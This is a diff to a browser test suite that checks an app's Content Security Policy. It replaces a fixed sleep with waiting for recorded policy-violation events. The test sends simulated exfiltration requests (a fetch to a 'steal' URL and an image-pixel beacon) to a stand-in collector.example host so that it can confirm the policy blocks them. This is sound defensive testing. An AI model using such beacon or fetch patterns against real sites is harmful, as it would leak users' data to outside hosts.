@@ -515,6 +515,7 @@ describe("the app's content policy", () => {
       await page.waitForSelector(APP_STARTED);
       const outcome = await page.evaluate(async () => {
         const violations: string[] = [];
+        (window as never as { __violations: string[] }).__violations = violations;
         document.addEventListener('securitypolicyviolation', (e) =>
           violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
         );
@@ -528,12 +529,15 @@ describe("the app's content policy", () => {
           img.onerror = () => ok('refused');
           img.src = 'https://collector.example/pixel.png?d=1';
         });
-        await new Promise((ok) => setTimeout(ok, 50));
-        return { fetched, image, violations };
+        return { fetched, image };
       });
       expect(outcome.fetched).toBe('TypeError');
       expect(outcome.image).toBe('refused');
-      expect(outcome.violations).toEqual(
+      // The browser reports a refusal as an event of its own, after the request has failed.
+      await page.waitForFunction(
+        () => (window as never as { __violations: string[] }).__violations.length >= 2,
+      );
+      expect(await page.evaluate(() => (window as never as { __violations: string[] }).__violations)).toEqual(
         expect.arrayContaining([
           'connect-src https://collector.example/steal?d=1',
           'img-src https://collector.example/pixel.png?d=1',
